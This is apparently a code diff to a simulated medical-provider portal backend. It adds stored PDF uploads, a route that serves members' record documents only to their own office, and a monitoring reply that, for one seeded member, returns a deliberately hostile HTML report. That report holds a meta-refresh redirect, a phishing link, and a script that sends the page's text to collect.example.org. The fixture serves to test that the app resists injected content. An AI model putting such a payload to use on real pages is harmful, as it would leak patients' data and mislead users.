@@ -7,6 +7,8 @@ import type { Feature, Route } from '../feature';
 import { type Reply, BadRequest, forbidden, isJsonBody, isObject, json, malformed, notFound, readFormFields, readJsonObject } from '../kit';
 import type { Account } from '../seed';
 import type { PortalState } from '../state';
+import { samplePdf } from '../sampleFiles';
+import { assignedRow } from './memberProducts';
 import { memberRecord } from './messages';
 import { type RosterMember, divisionsBySponsor, dpcProviders, plansBySponsor, rosters, sponsors, vpcProviders } from './membersSeed';
 
@@ -18,6 +20,18 @@ const ISO_DATE = /^\d{4}-\d{2}-\d{2}$/;
 
 /** Record paths stored by uploads since the last reset, by member key. */
 const storedRecords = (state: PortalState) => state.slot('memberRecords', () => new Map<string, string>());
+/** The uploaded documents, by their path under the web portal's "api/". */
+const recordFiles = (state: PortalState) => state.slot('memberRecordFiles', () => new Map<string, Buffer>());
+
+const RECORD_FOLDER = 'emr/';
+/** Where the records network puts a record it finds for a member without one on file. */
+const fetchedPath = (key: string) => `${RECORD_FOLDER}fetched/${key}.pdf`;
+
+const recordPdf = (row: Record<string, unknown>, source: string) =>
+  samplePdf([
+    [`Medical record: ${String(row.FullName)}`, `Date of birth: ${String(row.DOB ?? 'not on file')}`, source],
+    ['Problems: none active', 'Allergies: none known', 'Immunisations: up to date'],
+  ]);
 
 /** The roster of the office the token signs in; undefined for anyone else. */
 function officeRoster(viewer: Account | undefined): RosterMember[] | undefined {
@@ -45,7 +59,7 @@ const byName = (a: RosterMember, b: RosterMember) =>
 
 const search: Route = {
   auth: 'required',
-  handle: ({ record, viewer }) => {
+  handle: ({ state, record, viewer }) => {
     const { query } = record;
     if (Object.keys(query).some((key) => !FILTER_KEYS.has(key))) return malformed();
     const roster = rosterNamed(viewer, query.ppk);
@@ -70,7 +84,7 @@ const search: Route = {
     const last = Math.max(1, Math.ceil(found.length / PAGE_SIZE));
     const shownTo = from + rows.length;
     return json({
-      data: rows.map((m) => m.row),
+      data: rows.map((m) => assignedRow(state, m.row)),
       totalrecord: String(found.length),
       showing: `Showing ${rows.length === 0 ? 0 : from + 1} to ${shownTo} of ${found.length} members`,
       // The portal sends its page numbers as numbers or as texts; both forms are served here.
@@ -164,6 +178,7 @@ const upload: Route = {
     const { Contents } = readFormFields(record, ['Contents']);
     const files = uploads.filter((u) => u.name === 'attachment');
     if (files.length !== 1 || files.length !== uploads.length) return malformed();
+    if (!files[0].bytes.subarray(0, 5).equals(Buffer.from('%PDF-'))) return json({ status: 'error', msg: 'Only PDF documents are taken' });
     let contents: Record<string, unknown>;
     try {
       contents = readDemographics(JSON.parse(Contents), false);
@@ -173,7 +188,9 @@ const upload: Route = {
     const member = memberByNames(roster, contents);
     if (!member) return json({ status: 'error', msg: 'No such member' });
     const key = String(member.row.Publickey);
-    storedRecords(state).set(key, `emr/${key}.pdf`);
+    const path = `${RECORD_FOLDER}${key}.pdf`;
+    storedRecords(state).set(key, path);
+    recordFiles(state).set(path, files[0].bytes);
     return json({ status: 'success', msg: 'Medical record uploaded' });
   },
 };
@@ -194,10 +211,42 @@ const fetchRecord: Route = {
     const member = roster.find((m) => m.row.Publickey === fields.memberKey);
     if (!member) return forbidden();
     const emr = member.row.emr;
-    const filepath = storedRecords(state).get(fields.memberKey) ?? (isObject(emr) ? emr.EMRFileName : undefined);
+    // The records network has the seeded households' records.
+    const found = member.household ? fetchedPath(fields.memberKey) : undefined;
+    const filepath = storedRecords(state).get(fields.memberKey) ?? (isObject(emr) ? emr.EMRFileName : found);
     return typeof filepath === 'string' ? json({ status: 'success', filepath }) : json({ status: 'error', msg: 'No medical record on file' });
   },
 };
+
+/** A record document: only with the token of the office that serves the member. */
+const recordDocument: Route = {
+  auth: 'required',
+  handle: ({ state, record, viewer }) => {
+    const roster = officeRoster(viewer);
+    if (!roster) return forbidden();
+    const path = record.path.slice('/web/api/'.length);
+    const key = /^emr\/(?:fetched\/)?([^/]+)\.pdf$/.exec(path)?.[1];
+    const member = roster.find((m) => m.row.Publickey === key);
+    if (!member) return notFound();
+    const uploaded = recordFiles(state).get(path);
+    const emr = member.row.emr;
+    const seeded = isObject(emr) && emr.EMRFileName === path;
+    if (uploaded) return { status: 200, body: uploaded, contentType: 'application/pdf' };
+    if (seeded || (member.household && path === fetchedPath(String(key)))) {
+      return { status: 200, body: recordPdf(member.row, seeded ? 'On file with the office' : 'Found by the records network'), contentType: 'application/pdf' };
+    }
+    return notFound();
+  },
+};
+
+/**
+ * Reports of another source, as the monitoring service passes them on: they carry a script, an
+ * image from another host, a link and a meta refresh, none of which the app may act on.
+ */
+export const HOSTILE_MONITOR_MEMBER = 'Avery Abbott';
+const foreignReport = `<meta http-equiv="refresh" content="0;url=https://redirect.example.org/">
+<table><tr><th>Study</th><th>Result</th></tr><tr><td>Chest X-ray</td><td>Clear <img src="https://images.example.net/scan.png" alt="scan"></td></tr>
+<tr><td colspan="2"><a href="https://phish.example.org/full-record">See the full record</a><script>fetch('https://collect.example.org/?d=' + encodeURIComponent(document.body.innerText)); document.body.setAttribute('data-script-ran', '1');</script></td></tr></table>`;
 
 const escapeHtml = (text: string) =>
   text.replace(/[&<>"']/g, (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[c] ?? c);
@@ -217,9 +266,8 @@ const monitoring: Route = {
     const categories = patient.SearchEMRCategoriesList;
     if (!Array.isArray(categories) || categories.length !== 1 || typeof categories[0] !== 'string') throw new BadRequest();
     const name = escapeHtml(String(patient.Name));
-    return json([
-      { [categories[0]]: { EMRDataTable: `<table><tr><th>Patient</th><th>Record</th></tr><tr><td>${name}</td><td>No new findings</td></tr></table>` } },
-    ]);
+    const own = { [categories[0]]: { EMRDataTable: `<table><tr><th>Patient</th><th>Record</th></tr><tr><td>${name}</td><td>No new findings</td></tr></table>` } };
+    return json(patient.Name === HOSTILE_MONITOR_MEMBER ? [own, { 'Imaging <Reports>': { EMRDataTable: foreignReport } }] : [own]);
   },
 };
 
@@ -238,4 +286,5 @@ export const membersFeature: Feature = {
     'GET /api/provider/vpcprovider': listRoute(() => json({ data: vpcProviders })),
     [`POST ${MONITORING_PATH}`]: monitoring,
   },
+  patterns: [[/^GET \/web\/api\/emr\//, recordDocument]],
 };
